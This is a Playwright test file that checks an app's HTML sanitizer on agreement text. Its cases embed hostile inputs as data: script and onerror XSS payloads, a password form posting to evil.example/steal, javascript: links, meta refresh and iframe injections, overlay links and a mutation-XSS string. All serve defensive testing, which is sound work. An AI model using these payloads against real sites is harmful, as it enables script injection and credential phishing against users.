// Back-end HTML through the rich-text profile in Chromium, whose parser is
// the one that matters: every case is one section of one agreement text.
import { test, expect, type Page } from '@playwright/test';
import { pageErrors } from './helpers';

interface Case {
  name: string;
  html: string;
  /** What must be gone from the section's HTML. */
  gone: RegExp[];
  /** What must be there. */
  kept: RegExp[];
}

const EVIL = 'https://evil.example';

const CASES: Case[] = [
  {
    name: 'scripts and handlers go, the text stays',
    html: '<p onclick="window.__hit=1">第一条</p><script>window.__hit=2</script><img src="x.png" onerror="window.__hit=3">',
    gone: [/<script/, /onclick/, /onerror/, /__hit/],
    kept: [/<p>第一条<\/p>/, /<img [^>]*src="x\.png"/],
  },
  {
    name: 'a form with a password field goes, its label text stays',
    html: `<form action="${EVIL}/steal" method="post"><label>密码<input type="password" name="pw"></label><select><option>甲</option></select><textarea>乙</textarea><button formaction="${EVIL}/b">提交</button></form>`,
    gone: [/<form|<input|<button|<select|<option|<textarea|<label/, /action=|formaction/, /evil/],
    kept: [/密码/, /提交/],
  },
  {
    name: '<style> goes with its rules',
    html: '<style>.navigation{display:none}*{position:fixed}</style><p>样式</p>',
    gone: [/<style/, /display:\s*none/, /position/],
    kept: [/<p>样式<\/p>/],
  },
  {
    name: 'a full-screen link keeps only its colour and opens outside',
    html: `<a href="${EVIL}/win" style="position:fixed;inset:0;z-index:99999;display:block;color:#c00">全屏链接</a>`,
    gone: [/position|inset|z-index/],
    kept: [
      /href="https:\/\/evil\.example\/win"/,
      /target="_blank"/,
      /rel="noopener noreferrer"/,
      /style="display: block; color: #c00"/,
    ],
  },
  {
    name: "the editor's text styling stays",
    html: '<p style="text-align:center;color:#c00;font-size:18px;font-weight:bold;line-height:1.8;background-color:#fffbe6">标题</p><font color="#333" size="4">正文</font><p align="right"><b>乙</b><i>丙</i><u>丁</u></p>',
    gone: [],
    kept: [
      /style="text-align: center; color: #c00; font-size: 18px; font-weight: bold; line-height: 1.8; background-color: #fffbe6"/,
      /<font color="#333" size="4">正文<\/font>/,
      /<p align="right"><b>乙<\/b><i>丙<\/i><u>丁<\/u><\/p>/,
    ],
  },
  {
    name: 'transforms, offsets, pictures and negative margins in styles go',
    html: '<div style="transform:translateY(-200px);margin-top:-300px;top:0;left:0;background:url(https://evil.example/y.png);padding:4px">移位</div>',
    gone: [/transform|margin-top|top:|left:|url\(/],
    kept: [/<div style="padding: 4px">移位<\/div>/],
  },
  {
    name: 'links that are not web addresses are inert',
    html: '<a href="/pages/mine/index">站内</a><a href="#/pages/law/index">井号</a><a href="javascript:window.__hit=4">脚本</a><a href="//evil.example/">无协议</a><a href=" data:text/html,x">数据</a>',
    gone: [/href=/, /target=/, /javascript/],
    kept: [/<a>站内<\/a>/, /<a>脚本<\/a>/],
  },
  {
    name: "a web link's own rel and target are replaced",
    html: `<a href="${EVIL}/x" rel="opener" target="_top">外链</a>`,
    gone: [/opener"|_top/],
    kept: [/target="_blank"/, /rel="noopener noreferrer"/],
  },
  {
    name: 'classes and ids that would pick up the app styles go',
    html: '<div class="van-overlay" id="app" name="x" data-testid="agreement-html" tabindex="1">遮罩</div>',
    gone: [/class=|id=|name=|data-testid|tabindex/],
    kept: [/<div>遮罩<\/div>/],
  },
  {
    name: 'frames, plug-ins, SVG and MathML go',
    html: `<iframe src="${EVIL}"></iframe><object data="${EVIL}/o"></object><embed src="${EVIL}/e"><svg><a href="${EVIL}"><text>s</text></a></svg><math><mi>x</mi></math><p>后文</p>`,
    gone: [/<iframe|<object|<embed|<svg|<math|evil/],
    kept: [/<p>后文<\/p>/],
  },
  {
    name: 'refresh, base and style sheets from the text go',
    html: `<meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}/"><link rel="stylesheet" href="${EVIL}/a.css"><p>头</p>`,
    gone: [/<meta|<base|<link|evil/],
    kept: [/<p>头<\/p>/],
  },
  {
    name: 'dialogs and pop-overs go',
    html: '<dialog open>对话</dialog><div popover="manual">弹层</div>',
    gone: [/<dialog|popover/],
    kept: [/对话/, /<div>弹层<\/div>/],
  },
  {
    name: 'mutation through the parser does not revive a handler',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__hit=5>"></noscript><svg></p><style><a id="</style><img src=1 onerror=window.__hit=6>">',
    gone: [/onerror/, /__hit/],
    kept: [],
  },
  {
    name: 'tables, lists and pictures stay, editor pictures completed and centred',
    html: '<table border="1" cellpadding="4"><tbody><tr><td colspan="2" style="border:1px solid #ccc">戊</td></tr></tbody></table><ol><li>一</li></ol><img src="/upload/ueditor/a.png" alt="图">',
    gone: [],
    kept: [
      /<table border="1" cellpadding="4"><tbody><tr><td colspan="2" style="border: 1px solid #ccc">戊<\/td><\/tr><\/tbody><\/table>/,
      /<ol><li>一<\/li><\/ol>/,
      /<img style="display:block; margin:0 auto; max-width:100%;" src="http:\/\/127\.0\.0\.1:\d+\/upload\/ueditor\/a\.png" alt="图">/,
    ],
  },
];

const content = CASES.map((c, i) => `<section title="case-${i}">${c.html}</section>`).join('');

test.describe.configure({ mode: 'serial' });

let page: Page;
let errors: Error[];

test.beforeAll(async ({ browser }) => {
  page = await browser.newPage();
  errors = pageErrors(page);
  await page.route('**/api/index/agreement', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 1, msg: '', data: { content } }) }),
  );
  await page.goto('/#/pages/feature/agreement?t=1');
  await page
    .getByTestId('splash-skip')
    .filter({ hasText: '跳过' })
    .click({ timeout: 15_000 })
    .catch(() => undefined);
  await expect(text()).toContainText('后文', { timeout: 20_000 });
});

test.afterAll(async () => {
  await page.close();
});

const text = () => page.locator('.page-container:visible').getByTestId('agreement-html');

for (const [i, c] of CASES.entries()) {
  test(c.name, async () => {
    const html = await text().locator(`section[title="case-${i}"]`).innerHTML();
    for (const re of c.gone) expect(html, `${c.name}: ${re}`).not.toMatch(re);
    for (const re of c.kept) expect(html, `${c.name}: ${re}`).toMatch(re);
  });
}

test('a web link opens a new tab and the app stays; other links do nothing; no handler ran', async () => {
  const before = page.url();
  const [popup] = await Promise.all([page.waitForEvent('popup'), text().getByText('外链').click()]);
  expect(await popup.evaluate(() => window.opener)).toBeNull();
  await popup.close();
  expect(page.url()).toBe(before);

  for (const name of ['站内', '井号', '脚本', '无协议']) await text().getByText(name, { exact: true }).click();
  await text().getByText('第一条').click();
  expect(page.url()).toBe(before);
  expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();

  // What the text draws stays in the text: nothing fixed or layered over the bar.
  const fixed = await page.evaluate(
    () =>
      [...document.querySelectorAll('[data-testid="agreement-html"] *')].filter((el) =>
        ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position),
      ).length,
  );
  expect(fixed).toBe(0);
  await expect(page.locator('.page-container:visible').getByText('Halvorn').first()).toBeVisible();
  expect(errors).toEqual([]);
});
